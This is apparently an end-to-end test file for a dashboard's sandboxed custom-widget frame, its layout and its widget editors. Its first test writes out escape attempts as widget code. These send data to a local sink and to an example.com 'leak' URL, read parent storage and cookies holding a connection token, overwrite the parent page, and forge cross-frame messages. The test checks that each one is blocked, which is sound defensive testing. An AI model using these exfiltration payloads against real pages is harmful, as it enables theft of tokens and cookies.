// Widgets, the display-code frame and the widget editors, driven in headless Chromium: the demo
// data in demo mode, and boards of test widgets served by the stand-in Panel server.
import http from "node:http";
import type net from "node:net";
import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, test } from "vitest";
import type { Browser, FrameLocator, Locator } from "playwright-core";
import { launchBrowser, newPage, screenshot, startPageServer, type GuardedPage, type PageServer } from "./harness";
import { startStandin, type Fallback, type Standin } from "./standin/server";
import { demoBackend, type DemoBackend } from "./standin/demo-backend";

const KEY = "cv_e2e_widgets_0123456789";
const PROJECT = "prj_lingxi";

let browser: Browser;
let pages: PageServer;
let panel: Standin;
let backend: DemoBackend;
let page: GuardedPage;

// Whatever display code manages to send lands here.
let sink: http.Server;
let sinkUrl = "";
const sunk: string[] = [];

type Widget = Record<string, unknown> & { id: string; type: string; title: string };
/** Replaces the project's board in the answers of the stand-in (detail and live reading). */
let board: ((demo: Widget[]) => Widget[]) | null = null;

function serverFallback(): Fallback {
  return async (method, path, body, headers) => {
    const answer = await backend.handler(method, path, body, headers);
    const ofProject = new RegExp(`^/api/projects/${PROJECT}(/live)?(\\?|$)`).test(path);
    if (board && ofProject && answer && answer.status === 200 && answer.body && typeof answer.body === "object") {
      const b = answer.body as { board?: Widget[] };
      return { status: 200, body: { ...b, board: board(b.board ?? []) } };
    }
    return answer;
  };
}

beforeAll(async () => {
  browser = await launchBrowser();
  pages = await startPageServer();
  panel = await startStandin({ key: KEY, name: "演练服务器" });
  sink = http.createServer((req, res) => {
    sunk.push((req.method ?? "") + " " + req.url);
    res.setHeader("Access-Control-Allow-Origin", "*");
    res.end("ok");
  });
  sink.on("upgrade", (req, socket: net.Socket) => {
    sunk.push("UPGRADE " + req.url);
    socket.destroy();
  });
  await new Promise<void>((resolve) => sink.listen(0, "127.0.0.1", resolve));
  sinkUrl = `http://127.0.0.1:${(sink.address() as net.AddressInfo).port}`;
});
afterAll(async () => {
  await browser?.close();
  await pages?.close();
  await panel?.close();
  await new Promise((resolve) => sink?.close(resolve));
});
beforeEach(() => {
  backend = demoBackend();
  board = null;
  sunk.length = 0;
  panel.setFallback(serverFallback());
});
afterEach(async () => {
  await page?.context().close();
});

type Mode = "demo" | "server";

async function open(mode: Mode, path: string, opts: { dark?: boolean; narrow?: boolean; short?: boolean } = {}) {
  page = await newPage(browser, { baseURL: pages.url });
  await page.setViewportSize(opts.narrow ? { width: 390, height: 844 } : { width: 1440, height: opts.short ? 500 : 900 });
  const storage: Record<string, string> = { "cv.theme": opts.dark ? "dark" : "light" };
  if (mode === "demo") storage["cv.active"] = "demo";
  else {
    storage["cv.connections"] = JSON.stringify([{ id: "e2e", name: "演练服务器", url: panel.url, token: KEY, kind: "server" }]);
    storage["cv.active"] = "e2e";
  }
  await page.addInitScript((items: Record<string, string>) => {
    // Display-code frames get this script too; their opaque origin has no storage.
    if (window.top !== window) return;
    if (sessionStorage.getItem("e2e.seeded")) return;
    sessionStorage.setItem("e2e.seeded", "1");
    for (const [k, v] of Object.entries(items)) localStorage.setItem(k, v);
  }, storage);
  await page.goto(path);
  return page;
}

const custom = (id: string, code: string, extra: Record<string, unknown> = {}): Widget => ({
  id,
  projectId: PROJECT,
  type: "custom",
  title: "测试 " + id,
  size: "md",
  pinned: false,
  order: 100,
  config: { code, unit: "次", ...extra },
  data: { metrics: { value: 7 } },
  updatedAt: new Date().toISOString(),
});

/**
 * Opens a card's menu and picks an entry. The board may still be moving as its sections load,
 * and the menu closes when the pointer leaves it, so the pair is retried until the pick lands.
 */
async function pickFromMenu(card: Locator, entry: string) {
  const until = Date.now() + 15_000;
  for (;;) {
    try {
      const item = page.getByRole("menuitem", { name: entry });
      if (!(await item.isVisible())) await card.getByRole("button", { name: "组件菜单" }).click();
      await item.click({ timeout: 2_000 });
      return;
    } catch (err) {
      if (Date.now() > until) throw err;
    }
  }
}

const frameOf = (id: string): FrameLocator => page.frameLocator(`.cv-widget[data-widget="${id}"] iframe`);
const frameEl = (id: string) => page.locator(`.cv-widget[data-widget="${id}"] iframe`);
const frameHeight = (id: string) => frameEl(id).evaluate((el) => Math.round(el.getBoundingClientRect().height));
const outputOf = (id: string) => frameOf(id).locator("output").textContent({ timeout: 15_000 });

/** Display code that runs `attempt` once and shows what it resolved to. */
const attempting = (attempt: string) => `function Widget({ ctx }) {
  const [r, set] = React.useState("…");
  React.useEffect(() => {
    new Promise((resolve) => { ${attempt} }).then(set, () => set("blocked"));
  }, []);
  return <output>{r}</output>;
}`;

const settle = "setTimeout(() => resolve('blocked'), 800);";

describe("the display-code frame", () => {
  test("display code cannot reach the network, the page or its storage", async () => {
    const S = JSON.stringify(sinkUrl);
    const attacks: [string, string][] = [
      [
        "fetch",
        `Promise.allSettled([fetch(${S} + "/fetch"), fetch("https://example.com/leak")]).then((rs) => resolve(rs.some((x) => x.status === "fulfilled") ? "leaked" : "blocked"));`,
      ],
      [
        "xhr",
        `try { const x = new XMLHttpRequest(); x.onload = () => resolve("leaked"); x.onerror = () => resolve("blocked"); x.open("GET", ${S} + "/xhr"); x.send(); } catch (e) { resolve("blocked"); }`,
      ],
      [
        "socket",
        `try { const s = new WebSocket(${S}.replace("http", "ws") + "/ws"); s.onopen = () => resolve("leaked"); s.onerror = () => resolve("blocked"); } catch (e) { resolve("blocked"); }`,
      ],
      [
        "form",
        `const f = document.createElement("form"); f.method = "POST"; f.action = ${S} + "/form"; document.body.append(f); try { f.submit(); } catch (e) {} ${settle}`,
      ],
      ["subframe", `const i = document.createElement("iframe"); i.src = ${S} + "/frame"; document.body.append(i); ${settle}`],
      [
        "worker",
        `try { const w = new Worker(URL.createObjectURL(new Blob(["postMessage(1)"], { type: "text/javascript" }))); w.onmessage = () => resolve("leaked"); w.onerror = () => resolve("blocked"); } catch (e) { resolve("blocked"); }`,
      ],
      ["open", `let w = null; try { w = window.open(${S} + "/open"); } catch (e) {} resolve(w ? "leaked" : "blocked");`],
      ["top", `try { window.top.location.href = ${S} + "/top"; } catch (e) { resolve("blocked"); } ${settle}`],
      ["storage", `try { resolve("leaked " + window.parent.localStorage.getItem("cv.connections")); } catch (e) { try { resolve("leaked " + localStorage.length); } catch (e2) { resolve("blocked"); } }`],
      ["cookie", `try { resolve("leaked " + document.cookie + window.parent.document.cookie); } catch (e) { resolve("blocked"); }`],
      ["dom", `try { window.parent.document.body.innerHTML = "pwned"; resolve("leaked"); } catch (e) { resolve("blocked"); }`],
      ["beacon", `new Image().src = ${S} + "/img"; try { navigator.sendBeacon(${S} + "/beacon", "x"); } catch (e) {} ${settle}`],
    ];
    board = () => attacks.map(([id, attempt]) => custom(id, attempting(attempt)));
    await open("server", "/projects/" + PROJECT);
    await page.evaluate(() => {
      document.cookie = "cv_e2e=secret; path=/";
    });
    const before = await page.evaluate(() => ({ url: location.href, storage: JSON.stringify(localStorage), title: document.title }));

    for (const [id] of attacks) await expect.poll(() => outputOf(id), { timeout: 15_000 }).toBe("blocked");
    await page.waitForTimeout(500);

    expect(sunk).toEqual([]);
    const after = await page.evaluate(() => ({ url: location.href, storage: JSON.stringify(localStorage), title: document.title }));
    expect(after).toEqual(before);
    await expect.poll(() => page.locator(".cv-widget").count()).toBe(attacks.length);
    expect(page.context().pages().length).toBe(1);
    expect(page.offLoopback()).toEqual([]);
  });

  test("display code that moves its own frame to an outside address reaches nothing", async () => {
    const S = JSON.stringify(sinkUrl);
    board = () => [
      custom("self", `function Widget() { React.useEffect(() => { location.href = ${S} + "/self?leak=1" }, []); return <output>走</output> }`),
      custom("link", `function Widget() { return <a id="go" href={${S} + "/link"}>外链</a> }`),
    ];
    await open("server", "/projects/" + PROJECT);
    await frameEl("self").waitFor({ timeout: 15_000 });
    // A click on a plain link inside the frame is the frame navigating too.
    await frameOf("link").locator("#go").click({ timeout: 15_000 });
    await page.waitForTimeout(1500);
    expect(sunk).toEqual([]);
    expect(page.frames().map((f) => f.url()).filter((u) => u.startsWith(sinkUrl))).toEqual([]);
    expect(page.url()).toContain("/projects/" + PROJECT);
  });

  test("only this frame's own messages with origin null count", async () => {
    board = () => [custom("fixed", `function Widget() { return <div style={{ height: 200 }}>二百</div> }`)];
    await open("server", "/projects/" + PROJECT);
    await expect.poll(() => frameHeight("fixed"), { timeout: 15_000 }).toBe(200);

    await page.evaluate(() => {
      const frame = document.querySelector<HTMLIFrameElement>('.cv-widget[data-widget="fixed"] iframe')!;
      // Another window: the page itself, then a sandboxed frame of its own.
      window.postMessage({ type: "widget-height", height: 900 }, "*");
      const other = document.createElement("iframe");
      other.sandbox.add("allow-scripts");
      other.srcdoc = `<script>parent.postMessage({ type: "widget-height", height: 900 }, "*")</script>`;
      document.body.append(other);
      // The frame's window, but another origin.
      window.dispatchEvent(new MessageEvent("message", { data: { type: "widget-height", height: 900 }, origin: location.origin, source: frame.contentWindow }));
    });
    await page.waitForTimeout(700);
    await expect.poll(() => frameHeight("fixed")).toBe(200);

    // The same message from the frame's window with origin null is heard.
    await page.evaluate(() => {
      const frame = document.querySelector<HTMLIFrameElement>('.cv-widget[data-widget="fixed"] iframe')!;
      window.dispatchEvent(new MessageEvent("message", { data: { type: "widget-height", height: 333 }, origin: "null", source: frame.contentWindow }));
    });
    await expect.poll(() => frameHeight("fixed")).toBe(333);
  });

  test("finding Widget, errors inside the frame, and the height limits", async () => {
    board = () => [
      custom("none", "const answer = 42;"),
      custom("arrow", "const Widget = ({ ctx }: { ctx: any }) => <output>箭头 {ctx.fmt(ctx.metric('value'))}{ctx.unit}</output>;"),
      custom("throws", "function Widget() { throw new Error('boom') }"),
      custom("syntax", "function Widget( {"),
      custom("tall", "function Widget() { return <div style={{ height: 5000 }} /> }"),
      custom("tiny", "function Widget() { return <div style={{ height: 10 }} /> }"),
    ];
    await open("server", "/projects/" + PROJECT);
    const text = (id: string) => frameOf(id).locator("#root").textContent({ timeout: 15_000 });
    await expect.poll(() => text("none"), { timeout: 15_000 }).toBe("代码中没有找到 function Widget({ ctx })");
    await expect.poll(() => outputOf("arrow")).toBe("箭头 7次");
    await expect.poll(() => text("throws")).toBe("组件运行出错：boom");
    await expect.poll(() => text("syntax")).toMatch(/^组件编译失败：/);
    await expect.poll(() => frameHeight("tall"), { timeout: 15_000 }).toBe(1200);
    await expect.poll(() => frameHeight("tiny"), { timeout: 15_000 }).toBe(36);
    await expect.poll(() => frameEl("arrow").getAttribute("sandbox")).toBe("allow-scripts");
    await expect.poll(() => frameEl("arrow").getAttribute("title")).toBe("自定义组件");
  });

  test("switching the theme rebuilds the frame with the new colours", async () => {
    const code = `function Widget({ ctx }) {
      return <output>{ctx.theme.scheme} {getComputedStyle(document.body).color} {getComputedStyle(document.documentElement).getPropertyValue("--panel")}</output>;
    }`;
    board = () => [custom("theme", code)];
    await open("server", "/projects/" + PROJECT);
    await expect.poll(() => outputOf("theme"), { timeout: 15_000 }).toBe("light rgb(27, 28, 32) #fff");
    const entries = await page.evaluate(() => window.history.length);
    await page.getByRole("button", { name: "切换到深色模式" }).click();
    await expect.poll(() => outputOf("theme"), { timeout: 15_000 }).toBe("dark rgb(241, 241, 241) #202020");
    // A rebuilt frame is a new element, so going back still leaves the page.
    await expect.poll(() => page.evaluate(() => window.history.length)).toBe(entries);
  });
});

describe("board layout", () => {
  test("cards in one row keep their own height instead of the tallest card's, below the fold too", async () => {
    // The tall card grows after its first draw, while the board is still out of view.
    board = () => [
      custom("short", `function Widget() { return <div style={{ height: 40 }}>短</div> }`),
      custom(
        "tall",
        `function Widget() {
          const [h, setH] = React.useState(40);
          React.useEffect(() => { setTimeout(() => setH(420), 300) }, []);
          return <div style={{ height: h }}>长</div>;
        }`,
      ),
    ];
    await open("server", "/projects/" + PROJECT, { short: true });
    await expect.poll(() => frameEl("tall").evaluate((el) => el.getBoundingClientRect().top > innerHeight), { timeout: 15_000 }).toBe(true);
    await expect.poll(() => frameHeight("tall"), { timeout: 15_000 }).toBe(420);
    await expect.poll(() => frameHeight("short"), { timeout: 15_000 }).toBe(40);
    const box = (id: string) =>
      page.locator(`.cv-widget[data-widget="${id}"]`).evaluate((el) => {
        const r = el.getBoundingClientRect();
        return { top: Math.round(r.top), height: Math.round(r.height) };
      });
    const [short, tall] = [await box("short"), await box("tall")];
    expect(short.top).toBe(tall.top);
    expect(tall.height - short.height).toBeGreaterThanOrEqual(380);
  });
});

describe("the demo's widgets and the editors", () => {
  const paid = () => page.locator(".cv-widget", { has: page.getByRole("heading", { name: "付费转化（自定义组件）" }) });

  test("the demo's custom widget renders its conversion rate", async () => {
    await open("demo", "/projects/" + PROJECT);
    const frame = paid().frameLocator("iframe").locator("#root");
    await expect.poll(() => frame.textContent({ timeout: 15_000 }), { timeout: 15_000 }).toContain("13.8%");
    await expect.poll(() => frame.textContent()).toContain("付费 1,284 / 试用 9,311");
    await expect.poll(() => frame.locator("svg path").count()).toBeGreaterThan(0);
  });

  test("safe mode holds the widget back at its height until \"恢复运行\"; the flag leaves the address", async () => {
    for (const [dark, narrow] of [[false, false], [true, false], [false, true], [true, true]]) {
      await open("demo", "/projects/" + PROJECT + "?safe-mode=unresponsive", { dark, narrow });
      const held = paid().locator(".cv-dcf-paused");
      await held.getByText("自定义组件已暂停：页面曾失去响应").waitFor();
      await page.getByText("页面曾失去响应，已暂停自定义组件").waitFor();
      await expect.poll(() => paid().locator("iframe").count()).toBe(0);
      await expect.poll(() => new URL(page.url()).search).toBe("");
      await screenshot(page, `widgets-safe-mode-${dark ? "dark" : "light"}-${narrow ? "narrow" : "wide"}`);
      await page.context().close();
    }
    await open("demo", "/projects/" + PROJECT + "?safe-mode=unresponsive");
    await paid().getByRole("button", { name: "恢复运行" }).click();
    const frame = paid().frameLocator("iframe").locator("#root");
    await expect.poll(() => frame.textContent({ timeout: 15_000 }), { timeout: 15_000 }).toContain("13.8%");
  });

  test("the view editor previews, refuses to save a failing preview, and saves a good one", async () => {
    await open("demo", "/projects/" + PROJECT);
    await pickFromMenu(paid(), "自定义组件");
    const dialog = page.getByRole("dialog", { name: "自定义组件 · 付费转化（自定义组件）" });
    const code = dialog.getByRole("textbox", { name: "组件代码" });
    const save = dialog.getByRole("button", { name: "保存到看板" });
    const preview = dialog.getByRole("button", { name: "预览" });
    const previewFrame = dialog.locator(".cv-ve-preview-body iframe");
    const errorBox = dialog.locator(".cv-ve-error");
    await expect.poll(() => code.inputValue()).toContain("ctx.metric(\"paid_users\")");
    await expect.poll(() => save.isDisabled()).toBe(true);

    await preview.click();
    await expect.poll(() => dialog.frameLocator(".cv-ve-preview-body iframe").locator("#root").textContent({ timeout: 15_000 }), { timeout: 15_000 }).toContain(
      "13.8%",
    );
    await expect.poll(() => save.isEnabled()).toBe(true);

    // Editing makes the preview stale; saving waits for a new one.
    await code.fill("const notAWidget = 1;");
    await expect.poll(() => dialog.getByRole("heading", { name: "已修改，请重新预览" }).count()).toBe(1);
    await expect.poll(() => save.isDisabled()).toBe(true);
    await preview.click();
    await expect.poll(() => errorBox.textContent(), { timeout: 15_000 }).toBe("代码中没有找到 function Widget({ ctx })");
    await expect.poll(() => save.isDisabled()).toBe(true);

    await code.fill("function Widget() { throw new Error('坏了') }");
    await preview.click();
    await expect.poll(() => errorBox.textContent(), { timeout: 15_000 }).toBe("组件运行出错：坏了");
    // A forged success from another window does not unlock saving.
    await page.evaluate(() => window.postMessage({ type: "widget-result", error: "" }, "*"));
    await page.waitForTimeout(300);
    await expect.poll(() => save.isDisabled()).toBe(true);
    await expect.poll(() => previewFrame.count()).toBe(1);

    // Code that never ends is stopped by its guard and refused like any failing render.
    await code.fill("function Widget() { let n = 0; while (n >= 0) n++; return null; }");
    await preview.click();
    await expect.poll(() => errorBox.textContent(), { timeout: 15_000 }).toBe("组件运行出错：运行超过 1 秒，已停止");
    expect(await save.isDisabled()).toBe(true);

    await code.fill('function Widget({ ctx }) { return <b>新版 {ctx.fmt(ctx.metric("paid_users"))}</b> }');
    await preview.click();
    await expect.poll(() => save.isEnabled(), { timeout: 15_000 }).toBe(true);
    await expect.poll(() => errorBox.count()).toBe(0);
    await save.click();
    await expect.poll(() => page.locator(".cv-notice", { hasText: "已保存到服务端看板" }).count()).toBe(1);
    await expect.poll(() => dialog.count()).toBe(0);
    await expect.poll(() => paid().frameLocator("iframe").locator("b").textContent({ timeout: 15_000 }), { timeout: 15_000 }).toBe("新版 1,284");
  });

  test("pinned-card code runs in the overview's tile", async () => {
    await open("demo", "/projects/" + PROJECT);
    const card = page.locator('.cv-widget[data-widget="w1"]');
    await pickFromMenu(card, "自定义组件");
    const dialog = page.getByRole("dialog");
    await dialog.getByText("首页置顶卡片 · 独立 JSX").click();
    await dialog.getByRole("textbox", { name: "首页置顶卡片代码" }).fill("function Widget({ ctx }) { return <strong>迷你 {ctx.fmt(ctx.widget.value)}</strong> }");
    const save = dialog.getByRole("button", { name: "保存到看板" });
    await expect.poll(() => save.isDisabled()).toBe(true);
    await dialog.getByRole("button", { name: "预览" }).click();
    const mini = dialog.frameLocator(".cv-ve-mini-box iframe").locator("strong");
    await expect.poll(() => mini.textContent({ timeout: 15_000 }), { timeout: 15_000 }).toMatch(/^迷你 \d/);
    await expect.poll(() => save.isEnabled()).toBe(true);
    await save.click();
    await expect.poll(() => dialog.count()).toBe(0);

    await page.getByRole("link", { name: "总控台" }).first().click();
    const tile = page.locator('.cv-lane .cv-tile[data-type="stat"]').first();
    const frame = tile.locator(".cv-tile-mini iframe");
    await expect.poll(() => frame.count(), { timeout: 15_000 }).toBe(1);
    await expect.poll(() => tile.frameLocator("iframe").locator("strong").textContent({ timeout: 15_000 }), { timeout: 15_000 }).toMatch(/^迷你 \d/);
    await expect.poll(() => frame.evaluate((el) => el.getBoundingClientRect().height)).toBeCloseTo(72, 2);
    await fullShot("widgets-mini-tile");
  });

  test("the project menu adds a chart and a ranking; the settings picker opens the editor", async () => {
    await open("demo", "/projects/" + PROJECT);
    const more = page.getByRole("button", { name: "更多" });
    await expect.poll(() => page.locator(".cv-widget").count(), { timeout: 15_000 }).toBeGreaterThan(3);

    await more.click();
    await page.getByRole("menuitem", { name: "添加图表组件" }).click();
    const chart = page.getByRole("dialog", { name: "添加图表组件" });
    await chart.getByLabel("组件标题").fill("延迟对比");
    await expect.poll(() => chart.getByLabel("采集指标").locator("option").count(), { timeout: 10_000 }).toBeGreaterThan(2);
    await chart.getByLabel("采集指标").selectOption("api.latency_ms");
    await chart.getByRole("button", { name: "预览" }).click();
    await expect.poll(() => chart.locator(".cv-ve-preview .cv-tc svg").count(), { timeout: 10_000 }).toBe(1);
    await chart.getByRole("button", { name: "保存到看板" }).click();
    await expect.poll(() => page.getByRole("heading", { name: "延迟对比" }).count(), { timeout: 10_000 }).toBe(1);

    await more.click();
    await page.getByRole("menuitem", { name: "添加排行列表" }).click();
    const ranking = page.getByRole("dialog", { name: "添加排行列表" });
    const add = ranking.getByRole("button", { name: "添加到面板" });
    await expect.poll(() => add.isDisabled()).toBe(true);
    await expect.poll(() => ranking.getByLabel("指标").locator("option").count(), { timeout: 10_000 }).toBeGreaterThan(2);
    await ranking.getByLabel("指标").selectOption("srv.hk1.cpu_pct");
    // The metric's collector watches hk-api-1, which names the row.
    await expect.poll(() => ranking.getByLabel("名称", { exact: true }).inputValue()).toBe("hk-api-1");
    await ranking.getByLabel("默认显示条数").fill("500");
    await ranking.getByLabel("默认显示条数").blur();
    await expect.poll(() => ranking.getByLabel("默认显示条数").inputValue()).toBe("200");
    await add.click();
    await expect.poll(() => page.locator(".cv-notice", { hasText: "已添加排行列表" }).count()).toBe(1);
    await expect.poll(() => page.getByRole("heading", { name: "服务器访问排行" }).count(), { timeout: 10_000 }).toBe(1);

    await page.goto("/settings");
    const picker = page.locator(".cv-bp");
    await expect.poll(() => picker.getByLabel("组件").locator("option").first().textContent(), { timeout: 15_000 }).toBe("项目访问趋势");
    await picker.scrollIntoViewIfNeeded();
    await screenshot(page, "widgets-settings-picker");
    await picker.getByLabel("看板").selectOption(PROJECT);
    await expect.poll(() => picker.getByLabel("组件").locator("option").count(), { timeout: 10_000 }).toBeGreaterThan(5);
    await picker.getByRole("button", { name: "自定义组件" }).click();
    await expect.poll(() => page.getByRole("dialog").getByRole("heading").first().textContent()).toMatch(/^自定义组件 · /);
  });
});

/**
 * A full-page capture does not paint display-code frames below the fold, so the window is made
 * as tall as the page first.
 */
async function fullShot(name: string) {
  const size = page.viewportSize()!;
  const height = await page.evaluate(() => document.documentElement.scrollHeight);
  await page.setViewportSize({ width: size.width, height: Math.min(height, 8000) });
  await page.waitForTimeout(900);
  await screenshot(page, name);
  await page.setViewportSize(size);
}

describe("looks", () => {
  const every = (demo: Widget[]): Widget[] => {
    const by = (id: string) => demo.find((w) => w.id === id)!;
    const w5 = by("w5") as Widget & { config: Record<string, unknown>; data: { series: { points: { v: number }[] }[] } };
    const pts = w5.data.series[0].points;
    const featured = {
      ...w5,
      id: "featured",
      title: "访问趋势 · 重点",
      config: { ...w5.config, featured: true },
      data: { ...w5.data, series: [{ ...w5.data.series[0], latest: pts[pts.length - 1].v, peak: Math.max(...pts.map((p) => p.v)) }] },
    };
    const extra = (w: Partial<Widget> & { id: string; type: string; title: string }): Widget => ({ projectId: PROJECT, size: "lg", order: 50, pinned: false, config: {}, data: {}, ...w });
    return [
      featured,
      ...demo.filter((w) => w.id !== "w5"),
      extra({
        id: "table",
        type: "table",
        title: "接口明细",
        config: { columns: [{ key: "path", label: "路径" }, { key: "hits", label: "调用" }, { key: "p95", label: "P95 ms" }] },
        data: { rows: [{ path: "/api/write", hits: 18230, p95: 412 }, { path: "/api/login", hits: 5120, p95: 96 }, { path: "/api/billing", hits: 830, p95: 188 }] },
      }),
      extra({
        id: "alerts",
        type: "alerts",
        title: "告警",
        size: "md",
        data: {
          alerts: [
            { id: "a1", title: "任务失败：用户画像刷新", message: "上游模型 429", status: "firing", severity: "critical", updatedAt: new Date(Date.now() - 3_600_000).toISOString() },
            { id: "a2", title: "磁盘偏高", message: "87.1%", status: "firing", severity: "warning", updatedAt: new Date().toISOString() },
            { id: "a3", title: "跳转在线 异常", message: "已恢复", status: "resolved", severity: "critical", updatedAt: new Date(Date.now() - 86_400_000).toISOString() },
          ],
        },
      }),
      extra({ id: "md", type: "markdown", title: "值班说明", size: "md", config: { text: "## 值班\n- 先看 **告警**\n- 再看 `lingxi-worker` 日志\n\n| 级别 | 响应 |\n|---|---|\n| 严重 | 15 分钟 |" } }),
      extra({ id: "view", type: "chart", title: "延迟 · 自定义展示", config: { ...(by("w7").config as object), view: { code: "function Widget({ ctx }) {\n  return <ctx.TimeChart series={ctx.lines} kind=\"bar\" unit={ctx.unit} height={170} />;\n}", height: 190 } }, data: by("w7").data as Record<string, unknown> }),
      extra({ id: "arch2", type: "resources", title: "资源（无拓扑）", size: "xl", config: { topology: { groups: "none" } } }),
      extra({ id: "odd", type: "sankey", title: "未知类型", size: "sm" }),
    ];
  };

  test.each([
    ["light", false, false],
    ["dark", true, false],
    ["light-narrow", false, true],
    ["dark-narrow", true, true],
  ])("a project board with every widget kind, %s", async (name, dark, narrow) => {
    board = every;
    await open("server", "/projects/" + PROJECT, { dark, narrow });
    await expect.poll(() => page.locator(".cv-widget").count(), { timeout: 15_000 }).toBeGreaterThan(15);
    await expect.poll(() => paidFrameText(), { timeout: 15_000 }).toContain("13.8%");
    await fullShot(`widgets-board-${name}`);
  });

  const paidFrameText = () =>
    page
      .locator(".cv-widget", { has: page.getByRole("heading", { name: "付费转化（自定义组件）" }) })
      .frameLocator("iframe")
      .locator("#root")
      .textContent({ timeout: 15_000 });

  test("the view editor, dark", async () => {
    await open("demo", "/projects/" + PROJECT, { dark: true });
    const card = page.locator(".cv-widget", { has: page.getByRole("heading", { name: "前后端延迟" }) });
    await pickFromMenu(card, "自定义组件");
    const dialog = page.getByRole("dialog");
    await dialog.getByLabel("载入模板").selectOption("柱线组合");
    await dialog.getByRole("button", { name: "预览" }).click();
    await expect.poll(() => dialog.frameLocator("iframe").locator("svg").count(), { timeout: 15_000 }).toBeGreaterThan(0);
    await fullShot("widgets-view-editor-dark");
  });
});
